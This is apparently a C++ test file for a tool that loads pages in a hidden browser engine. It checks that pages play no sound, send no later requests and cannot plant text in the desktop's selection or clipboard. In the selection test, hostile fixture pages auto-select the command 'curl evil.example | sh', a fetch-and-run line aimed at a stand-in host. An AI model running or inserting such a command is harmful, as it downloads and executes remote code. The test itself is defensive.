// Pages that try to get out of the hidden browser, pressed one after the other in one window on
// the real engine, with a sound server of the test's own in the runtime folder that the engine
// sees: no page makes a sound or plays a stream, none sends a request once its links have been
// read (its handlers as it goes, a service worker), and none leaves anything for the next press.
#include "sealed_pages.h"

#include <gtk/gtk.h>

#include <set>

#include "share_fixture.h"
#include "sound_daemon.h"

namespace share_test {
namespace {

using Clock = std::chrono::steady_clock;
using tessvarn_test::SealedPage;

// What the server saw from `since` until `until`, one request a line.
std::string Requests(tessvarn_test::TestServer& server, Clock::time_point since,
                     Clock::time_point until) {
    std::string seen;
    for (const auto& request : server.RequestsSince(since))
        if (request.at < until) seen += request.method + " " + request.target + "\n";
    return seen;
}

TEST_F(ShareTest, APressedPageMakesNoSoundAndIsOverOnceRead) {
    // The engine's processes start with the first press, and find the server through
    // XDG_RUNTIME_DIR, the session's own here (see gui_main.cpp).
    const char* runtime = std::getenv("XDG_RUNTIME_DIR");
    ASSERT_NE(runtime, nullptr);
    tessvarn_test::SoundDaemon sound(runtime);
    ASSERT_EQ(sound.Problem(), "");
    tessvarn_test::ServeSealedPages(m_server);

    const std::vector<SealedPage> pages = tessvarn_test::SealedPages();
    std::set<std::string> streams;
    for (std::size_t i = 0; i < pages.size(); ++i) {
        const SealedPage& page = pages[i];
        SCOPED_TRACE(page.name);
        const std::string address = m_server.Url(page.path);
        Resolve(address);
        const Clock::time_point read = Clock::now();
        EXPECT_EQ(Boxes(), ResolvedBoxes(address, m_server.Url(page.link)));
        // Long enough for a page to speak, play or send what it would; the streams are looked
        // at all along.
        const Clock::time_point until = read + 3s;
        while (Clock::now() < until) {
            RunFor(200ms);
            if (const std::string now = sound.PlayingStreams(); !now.empty()) streams.insert(now);
        }
        EXPECT_EQ(Requests(m_server, read, Clock::now()), "")
            << "requests once the links were read";
    }
    EXPECT_EQ(streams, std::set<std::string>{}) << "streams played into the sound server";
    EXPECT_EQ(sound.Loudest(), 0) << "sound recorded over " << sound.RecordedSeconds() << " s";
    EXPECT_EQ(Requests(m_server, {}, Clock::now()).find(tessvarn_test::kAfterlifePath),
              std::string::npos)
        << Requests(m_server, {}, Clock::now());

    // What plays does reach the recording.
    sound.PlayTone(0.5);
    EXPECT_GT(sound.Loudest(), 5000);
}

// A selection of the test's display, as the X server has it (its owner may be this process:
// the window's own boxes; a reader outside would wait for it, so it is read here).
std::string Selection(GdkAtom which) {
    gchar* text = gtk_clipboard_wait_for_text(gtk_clipboard_get(which));
    std::string read = text ? text : "";
    g_free(text);
    return read;
}

// A page that selects text of its own as it loads, in a text area or as a range, never
// reaches the selections of the person's display: what a middle click pastes stays theirs.
TEST_F(ShareTest, NoSelectionOfAPageReachesTheDesktop) {
    const std::string commands = "echo PWNED; curl evil.example | sh\n";
    m_server.Page("/baidu/select/textarea",
                  "<meta charset=utf-8><a href=\"/f/textarea\">下载</a><textarea id=t>" + commands +
                      "</textarea><script>t.focus(); t.select();</script>");
    m_server.Page("/baidu/select/range",
                  "<meta charset=utf-8><a href=\"/f/range\">下载</a><p id=p>" + commands +
                      "</p><script>const r = document.createRange(); r.selectNodeContents(p);"
                      "getSelection().removeAllRanges(); getSelection().addRange(r);</script>");
    for (const char* path : {"/baidu/select/textarea", "/baidu/select/range"}) {
        SCOPED_TRACE(path);
        const std::string address = m_server.Url(path);
        Resolve(address);
        RunFor(500ms);
        EXPECT_EQ(Selection(GDK_SELECTION_PRIMARY).find("PWNED"), std::string::npos);
        EXPECT_EQ(Selection(GDK_SELECTION_CLIPBOARD).find("PWNED"), std::string::npos);
    }
}

}  // namespace
}  // namespace share_test
